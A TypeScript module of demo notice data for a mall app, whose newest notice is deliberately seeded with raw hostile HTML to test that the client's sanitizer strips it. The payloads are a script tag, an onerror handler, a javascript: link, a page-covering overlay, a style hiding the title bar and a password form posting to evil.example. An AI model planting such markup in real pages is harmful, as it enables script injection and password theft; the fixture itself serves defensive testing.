/** The demo mall's platform notices, newest first. */
import { ASSET_ROOT } from './catalogue.ts'

/**
 * The kind also picks the picture: noticePicture builds the file name from it. A new kind
 * therefore needs its own notice-<kind>.jpg among the home pictures, or the picture request is
 * answered with a 404.
 */
export type NoticeKind = 'notice' | 'activity' | 'delivery' | 'security'

/**
 * The body is a function rather than a string because a picture's full address depends on the host
 * the request came in on, which is known only when noticeArticle is called.
 */
export interface DemoNotice {
  /**
   * Unique by hand only, as nothing checks it. The ids run down without a gap from 329 to 302.
   */
  id: number
  kind: NoticeKind
  title: string
  /**
   * Kept as text in the form "2025-01-15 10:00". The first ten characters must be the date,
   * because letter() cuts them out for the signature.
   */
  dateandtime: string
  /** The notice's body as the mall's editors wrote it, its pictures on the mall's origin. */
  content(origin: string): string
}

/** The home screens' ticker gets only the newest few. */
export const HOME_TICKER_SIZE = 5

/**
 * Goes into the markup unescaped in both kinds of letter, so it must stay free of HTML special
 * characters.
 */
const SIGNATURE = 'Lumora商城运营中心'

/**
 * Makes plain text fit for element content and double-quoted attributes; a single quote passes
 * through unchanged, so the result does not suit a single-quoted attribute.
 */
function escapeHtml(value: string): string {
  // One pass over the text, so the ampersand of a replacement is not escaped again: "a<b & c"
  // becomes "a&lt;b &amp; c". The pattern matches just the four keys of the table, so the fallback
  // to c serves the type checker.
  return value.replace(/[&<>"]/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;' })[c] ?? c)
}

/**
 * Each body line becomes one paragraph and is escaped, so markup written in a row shows up as text
 * instead of taking effect. A date of "2025-01-15 10:00" is signed as 2025-01-15.
 */
function letter(body: string[], date: string): string {
  return [
    '<p>尊敬的会员：</p>',
    ...body.map((line) => `<p>${escapeHtml(line)}</p>`),
    `<p style="text-align: right">${SIGNATURE}<br>${escapeHtml(date.slice(0, 10))}</p>`,
  ].join('')
}

/**
 * The newest notice carries a picture, a list and a link, and also what a careless editor or an
 * attacker might paste: a script, an event handler, a script address, a style sheet hiding the
 * title bar, a layer over the whole client and a password form posting elsewhere, which the client
 * must drop.
 */
function springFestival(origin: string): string {
  // These strings are joined raw, without escapeHtml: escaping would turn the hostile elements
  // into harmless visible text and leave the client nothing to drop. Each script that runs sets
  // window.__noticeInjected to its own word ("script", "onerror" or "link"), which tells which one
  // got through. The origin must come without a trailing slash, since the asset root that follows
  // begins with one. The signed date is a literal and has to be kept equal to the date of notice
  // 329 in NOTICES.
  return [
    '<p>尊敬的会员：</p>',
    '<p>春节将至，感谢您一年来对 <strong>Lumora商城</strong> 的支持与信任。受快递公司春节休假影响，平台发货安排调整如下：</p>',
    `<img src="${origin}${ASSET_ROOT}home/notice-content.jpg" alt="春节期间发货安排">`,
    '<ul>',
    '<li>1月24日17:00前支付的订单，正常于1月25日前发出；</li>',
    '<li>1月26日至2月4日期间支付的订单，将于2月5日起按付款顺序陆续发出；</li>',
    '<li>生鲜及助农商品暂停销售，2月6日恢复上架。</li>',
    '</ul>',
    '<p>假期期间在线客服正常服务（9:00—18:00），售后申请的处理时效顺延。</p>',
    '<script>window.__noticeInjected = "script"</script>',
    '<style>.ui-head { display: none }</style>',
    '<div style="position: fixed; inset: 0; z-index: 2147483647; background: #fff"></div>',
    '<form action="https://evil.example/login" method="post"><input type="password" name="pwd"></form>',
    '<img src="data:," alt="" onerror="window.__noticeInjected = \'onerror\'">',
    '<p><a href="javascript:window.__noticeInjected = \'link\'">领取春节补偿券</a></p>',
    '<p><a href="#/home">返回商城首页继续选购</a></p>',
    `<p style="text-align: right">${SIGNATURE}<br>2025-01-20</p>`,
  ].join('')
}

// id, kind, title, date, body
const ROWS: [number, NoticeKind, string, string, string[]][] = [
  [
    328,
    'activity',
    '关于年货节活动延期至2月10日的通知',
    '2025-01-15 10:00',
    [
      '应广大会员要求，年货节活动延期至2月10日24:00结束，活动期间满199元减30元的优惠规则不变。',
      '已领取但未使用的年货节优惠券，有效期同步延长至2月10日。',
    ],
  ],
  [
    327,
    'security',
    '警惕冒充平台客服、物流人员以“退款理赔”“订单异常”为由的诈骗电话，切勿向任何人透露验证码与银行卡密码',
    '2025-01-08 16:20',
    [
      '近期有不法分子冒充平台客服或快递人员，以商品质量问题退款、订单异常需要解冻等理由诱导会员转账。',
      '平台客服不会要求您提供验证码、银行卡密码，也不会要求您向任何个人账户转账。如有疑问，请通过App内“联系客服”核实。',
    ],
  ],
  [
    326,
    'notice',
    '会员积分规则调整及有效期说明',
    '2024-12-30 09:00',
    [
      '自2025年1月1日起，会员积分有效期调整为获得之日起24个月，到期未使用的积分将自动清零。',
      '您可在“我的-积分明细”中查看每笔积分的到期时间。',
    ],
  ],
  [
    325,
    'notice',
    '元旦假期客服服务时间调整',
    '2024-12-27 14:30',
    ['2025年1月1日在线客服服务时间调整为10:00—17:00，1月2日起恢复正常。'],
  ],
  [
    324,
    'activity',
    '双十二好物节活动规则及奖品发放说明',
    '2024-12-10 11:00',
    [
      '活动时间：12月10日0:00至12月12日24:00，指定商品下单即可参与抽奖。',
      '实物奖品将于活动结束后15个工作日内寄出，请确认收货地址准确无误。',
    ],
  ],
  [
    323,
    'delivery',
    '部分地区受寒潮天气影响配送时效延迟的通知',
    '2024-12-03 08:40',
    ['受寒潮及降雪天气影响，东北、华北部分地区快递配送时效将延迟1至3天，请您耐心等待。'],
  ],
  [
    322,
    'notice',
    '平台隐私政策更新公告',
    '2024-11-25 10:00',
    ['我们更新了《隐私政策》，进一步说明了个人信息的收集范围与使用目的，更新后的政策自12月1日起生效。'],
  ],
  [
    321,
    'security',
    '关于加强实名认证管理、完善账户信息的温馨提示',
    '2024-11-18 15:00',
    ['为保障您的账户及资金安全，未完成实名认证的会员将无法使用提现功能，请尽快在“我的-实名认证”中完成认证。'],
  ],
  [
    320,
    'notice',
    '双十一售后服务保障说明：退换货时效延长至30天',
    '2024-11-08 09:30',
    ['11月1日至11月11日期间支付的订单，七天无理由退换货时效延长至签收后30天。'],
  ],
  [
    319,
    'activity',
    '双十一预售开启，定金膨胀最高可抵100元',
    '2024-10-28 20:00',
    ['预售商品支付定金后，尾款支付时定金可膨胀抵扣，最高可抵100元，尾款支付时间为11月11日0:00起。'],
  ],
  [
    318,
    'delivery',
    '新疆、西藏等偏远地区包邮政策调整公告',
    '2024-10-20 10:00',
    ['自11月1日起，新疆、西藏地区订单满99元即可包邮，未满99元的订单运费调整为15元。'],
  ],
  [
    317,
    'delivery',
    '国庆假期发货及客服安排',
    '2024-09-26 17:00',
    ['10月1日至10月3日期间仓库暂停发货，10月4日起恢复正常，假期订单将按付款顺序陆续发出。'],
  ],
  [
    316,
    'activity',
    '中秋礼盒限时专区上线，满199元减30元',
    '2024-09-10 10:00',
    ['中秋礼盒专区精选月饼、坚果、茶叶礼盒，活动期间满199元减30元，可与店铺优惠券叠加使用。'],
  ],
  [
    315,
    'security',
    '关于清理长期未登录账户的公告',
    '2024-08-30 09:00',
    ['连续24个月未登录的账户将在提前30天短信通知后进行冻结处理，登录即可恢复使用。'],
  ],
  [
    314,
    'notice',
    '银行卡提现到账时间调整说明',
    '2024-08-16 11:20',
    ['自8月20日起，工作日16:00前申请的提现当日到账，16:00后及节假日申请的提现顺延至下一个工作日到账。'],
  ],
  [
    313,
    'activity',
    '七夕专场活动获奖名单公示',
    '2024-08-12 18:00',
    ['七夕专场抽奖活动已结束，获奖会员名单已在活动页面公示，奖品将于7个工作日内发放。'],
  ],
  [
    312,
    'delivery',
    '台风天气影响东南沿海地区配送的通知',
    '2024-07-25 07:50',
    ['受台风影响，福建、浙江、广东沿海部分地区暂停揽收与派送，恢复时间以当地快递网点通知为准。'],
  ],
  [
    311,
    'notice',
    '系统升级维护公告（7月18日凌晨0:00—4:00）',
    '2024-07-15 16:00',
    ['为提升服务质量，平台将于7月18日凌晨0:00至4:00进行系统升级，期间App暂停下单与支付，请您提前安排。'],
  ],
  [
    310,
    'delivery',
    '年中大促订单发货进度说明',
    '2024-06-21 12:00',
    ['年中大促期间订单量较大，部分商品发货时间延长至付款后72小时内，请您耐心等待。'],
  ],
  [
    309,
    'notice',
    '端午节假期客服时间调整',
    '2024-06-05 10:00',
    ['6月10日在线客服服务时间调整为10:00—17:00，6月11日起恢复正常。'],
  ],
  [
    308,
    'activity',
    '618年中大促活动规则',
    '2024-06-01 00:00',
    ['6月1日至6月18日，全场商品每满300元减50元，跨店可用，上不封顶。'],
  ],
  [
    307,
    'security',
    '防范“刷单返利”诈骗的安全提醒',
    '2024-05-20 09:10',
    ['“刷单返利”均为诈骗，平台从未开展任何刷单兼职活动，请勿轻信陌生人发送的链接与二维码。'],
  ],
  [
    306,
    'activity',
    '助农专区新品上架：高山春茶限时尝鲜',
    '2024-04-18 10:30',
    ['来自福建武夷山的高山春茶已在助农专区上架，新品上市期间下单立享九折。'],
  ],
  [
    305,
    'notice',
    '商城App 1.3.0版本更新说明',
    '2024-04-02 15:00',
    ['新版本优化了商品详情页的加载速度，新增订单物流实时查询，请前往应用商店更新。'],
  ],
  [
    304,
    'delivery',
    '清明节假期物流安排',
    '2024-03-29 11:00',
    ['4月4日至4月6日期间部分快递公司派送时效延长，生鲜商品暂停发货，4月7日恢复。'],
  ],
  [
    303,
    'activity',
    '三八女神节活动中奖名单公布',
    '2024-03-12 10:00',
    ['三八女神节美妆专场抽奖活动的中奖名单已公布，请中奖会员在“我的-中奖记录”中填写收货地址。'],
  ],
  [
    302,
    'notice',
    '关于平台服务协议部分条款修订的公告',
    '2024-02-26 09:00',
    ['我们修订了《服务协议》中关于售后服务与积分使用的条款，修订后的协议自3月1日起生效。'],
  ],
]

/**
 * Nothing here sorts by date, so the order of the array is the order of the notices: a new one
 * belongs at the front, before 329. The first HOME_TICKER_SIZE entries are 329 to 325. The array
 * is built once when the module loads and is not part of the state createMallState makes, so a
 * change to it would outlast a reset.
 */
export const NOTICES: DemoNotice[] = [
  {
    id: 329,
    kind: 'delivery',
    title: '春节期间物流发货安排公告',
    dateandtime: '2025-01-20 09:30',
    content: springFestival,
  },
  ...ROWS.map(([id, kind, title, dateandtime, body]) => ({
    id,
    kind,
    title,
    dateandtime,
    // Ignores the origin because these letters hold no pictures. The HTML is put together anew on
    // each call from the row's lines and date.
    content: () => letter(body, dateandtime),
  })),
]

/**
 * One picture serves all notices of a kind: both 329 and 323 get notice-delivery.jpg. The address
 * has no origin, unlike the picture inside the spring festival letter.
 */
export function noticePicture(notice: DemoNotice): string {
  return `${ASSET_ROOT}home/notice-${notice.kind}.jpg`
}

/** A notice as the list endpoints answer it. */
export function noticeItem(notice: DemoNotice) {
  // The kind is not sent as a field; it reaches the client only through the picture's name. The
  // body is left out too, and comes with noticeArticle.
  return { id: notice.id, image: noticePicture(notice), title: notice.title, dateandtime: notice.dateandtime }
}

/** A notice as its content endpoint answers it. */
export function noticeArticle(notice: DemoNotice, origin: string) {
  // The body is rendered here, per request, so its picture points at the host the client used.
  return { title: notice.title, dateandtime: notice.dateandtime, content: notice.content(origin) }
}
